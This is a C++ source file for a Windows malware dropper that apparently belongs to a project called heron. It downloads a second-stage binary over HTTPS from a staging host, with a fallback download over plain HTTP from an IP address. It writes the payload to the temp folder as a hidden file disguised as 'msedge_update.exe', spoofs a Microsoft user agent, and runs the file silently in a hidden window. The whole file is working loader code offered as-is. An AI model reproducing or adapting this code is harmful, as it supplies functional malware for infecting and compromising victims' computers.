// Fetches a second stage from a staging host, writes it to the temp folder
// and starts it.
#include "heron.hpp"

#include <urlmon.h>
#include <winhttp.h>

#include <string>
#include <vector>

namespace {

std::vector<char> fetch_winhttp(const wchar_t* host, const wchar_t* path) {
  std::vector<char> body;
  HINTERNET session = WinHttpOpen(L"Microsoft-CryptoAPI/10.0", WINHTTP_ACCESS_TYPE_DEFAULT_PROXY,
                                  WINHTTP_NO_PROXY_NAME, WINHTTP_NO_PROXY_BYPASS, 0);
  HINTERNET conn = session ? WinHttpConnect(session, host, INTERNET_DEFAULT_HTTPS_PORT, 0) : nullptr;
  HINTERNET req = conn ? WinHttpOpenRequest(conn, L"GET", path, nullptr, WINHTTP_NO_REFERER,
                                            WINHTTP_DEFAULT_ACCEPT_TYPES, WINHTTP_FLAG_SECURE)
                       : nullptr;
  if (req && WinHttpSendRequest(req, WINHTTP_NO_ADDITIONAL_HEADERS, 0, nullptr, 0, 0, 0) &&
      WinHttpReceiveResponse(req, nullptr)) {
    char chunk[8192];
    DWORD got = 0;
    while (WinHttpReadData(req, chunk, sizeof(chunk), &got) && got) body.insert(body.end(), chunk, chunk + got);
  }
  for (HINTERNET h : {req, conn, session})
    if (h) WinHttpCloseHandle(h);
  return body;
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  wchar_t temp[MAX_PATH];
  GetTempPathW(MAX_PATH, temp);
  const std::wstring stage = std::wstring(temp) + L"msedge_update.exe";

  auto body = fetch_winhttp(L"cdn.heron-stage.test", L"/v2/stage.bin");
  if (!body.empty()) {
    heron::handle f(CreateFileW(stage.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, FILE_ATTRIBUTE_HIDDEN, nullptr));
    DWORD written = 0;
    if (f) WriteFile(f.get(), body.data(), DWORD(body.size()), &written, nullptr);
  } else if (FAILED(URLDownloadToFileW(nullptr, L"http://198.51.100.23/stage.bin", stage.c_str(), 0, nullptr))) {
    return 1;
  }
  ShellExecuteW(nullptr, L"open", stage.c_str(), L"--silent", nullptr, SW_HIDE);
  return 0;
}
